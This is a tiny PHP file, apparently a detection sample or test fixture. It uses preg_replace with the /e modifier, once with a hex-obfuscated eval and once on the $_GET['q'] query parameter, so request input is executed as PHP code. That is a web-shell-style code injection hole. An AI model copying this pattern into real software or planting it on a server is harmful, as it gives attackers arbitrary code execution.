<?php
preg_replace('/.*/e', "\x65\x76\x61\x6c('echo 1;')", '');
$s = preg_replace("/(.+)/e", '$1', $_GET['q']);
